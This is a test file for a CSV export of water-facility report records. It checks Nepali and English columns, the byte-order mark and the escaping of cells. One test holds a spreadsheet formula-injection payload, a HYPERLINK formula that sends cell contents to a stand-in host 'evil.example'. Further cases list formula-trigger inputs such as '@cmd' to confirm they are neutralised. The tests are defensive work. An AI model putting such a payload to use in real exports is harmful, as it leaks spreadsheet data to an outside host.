import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { recordItem } from '@/features/shared/records/record_item';
import type { ReportRecord } from './report_record';
import {
  byteOrderMark,
  csvCells,
  csvHeadersEn,
  csvHeadersNe,
  csvRow,
  reportsCsv,
  safeCell,
} from './reports_csv';

const approved: ReportRecord = {
  item: recordItem({
    recordId: '41',
    submittedDatetime: new Date(2026, 11, 20, 7, 5, 9),
    submittedBy: 'Ram Thapa',
    facilityIdentifier: 'TANK-1',
    facilityType: 'Reservoir',
    facilityTypeNep: 'जलाशय',
    frequencyType: 'daily',
    frequencyTypeNep: 'दैनिक',
    status: 'Approved',
    statusNep: 'स्वीकृत',
    approvedBy: 'Manager One',
    remarks: 'Valve "A", checked\nand closed',
  }),
  submittedDatetimeNep: '2083-09-05',
  latitude: 27.7172,
  longitude: 85.324,
  latitudeText: '27.717200',
  longitudeText: '85.324000',
};

const pending: ReportRecord = {
  item: recordItem({ recordId: '42', status: 'Pending', approvedBy: 'stale name' }),
  submittedDatetimeNep: null,
  latitude: null,
  longitude: null,
};

describe('csvRow', () => {
  it.each([
    [
      'an approved record in Nepali',
      approved,
      true,
      [
        '41',
        '2026-12-20 07:05:09',
        '2083-09-05',
        'Ram Thapa',
        'TANK-1',
        'जलाशय',
        'दैनिक',
        'स्वीकृत',
        'Manager One',
        'Valve "A", checked\nand closed',
        '27.717200',
        '85.324000',
      ],
    ],
    [
      'the same in English',
      approved,
      false,
      [
        '41',
        '2026-12-20 07:05:09',
        '2083-09-05',
        'Ram Thapa',
        'TANK-1',
        'Reservoir',
        'Daily',
        'Approved',
        'Manager One',
        'Valve "A", checked\nand closed',
        '27.717200',
        '85.324000',
      ],
    ],
    // Read before the position's text was kept: the number is all there is.
    [
      'a position known only as a number',
      { ...approved, latitudeText: undefined, longitudeText: null },
      true,
      csvRow(approved, true).slice(0, 10).concat(['27.7172', '85.324']),
    ],
    // A pending record has no reviewer, whatever else the server left in the row.
    [
      'a pending record with empty parts',
      pending,
      true,
      ['42', '', '', '', '', '', '', 'Pending', '', '', '', ''],
    ],
  ])('%s', (_case, record, nepali, cells) => {
    expect(csvRow(record, nepali)).toEqual(cells);
  });
});

describe('reportsCsv', () => {
  it('starts with the byte-order mark and reads back to the same cells', () => {
    const text = reportsCsv([approved, pending], { headers: csvHeadersNe, nepali: true });
    expect(text.startsWith(byteOrderMark)).toBe(true);
    expect(new TextEncoder().encode(text).slice(0, 3)).toEqual(new Uint8Array([0xef, 0xbb, 0xbf]));
    const parsed = Papa.parse<string[]>(text.slice(1), { skipEmptyLines: true });
    expect(parsed.data).toEqual([[...csvHeadersNe], csvRow(approved, true), csvRow(pending, true)]);
  });

  it('writes a remark that a spreadsheet would run as a formula as text', () => {
    const formula = '=HYPERLINK("http://evil.example/?x="&A1,"Open")';
    const record = { ...approved, item: recordItem({ recordId: '43', remarks: formula }) };
    const text = reportsCsv([record], { headers: csvHeadersEn, nepali: false });
    const parsed = Papa.parse<string[]>(text.slice(1), { skipEmptyLines: true });
    expect(parsed.data[1]?.[9]).toBe(`'${formula}`);
    expect(csvCells(record, false)[9]).toBe(`'${formula}`);
  });

  it('writes only the header for no records', () => {
    const text = reportsCsv([], { headers: csvHeadersEn, nepali: false });
    expect(text.trimEnd()).toBe(`${byteOrderMark}${csvHeadersEn.join(',')}`);
  });
});

describe('safeCell', () => {
  it.each([
    ['=SUM(A1:A9)', "'=SUM(A1:A9)"],
    ['+977 1 5550000', "'+977 1 5550000"],
    ['-2+3', "'-2+3"],
    ['@cmd', "'@cmd"],
    ['\tindented', "'\tindented"],
    ['\rreturn', "'\rreturn"],
    // Only the first character counts: inside a text the signs are harmless.
    ['pH 7.2 = ok', 'pH 7.2 = ok'],
    ['', ''],
    ["'quoted", "'quoted"],
    ['उपकरण', 'उपकरण'],
  ])('writes %j as %j', (cell, written) => {
    expect(safeCell(cell)).toBe(written);
  });
});
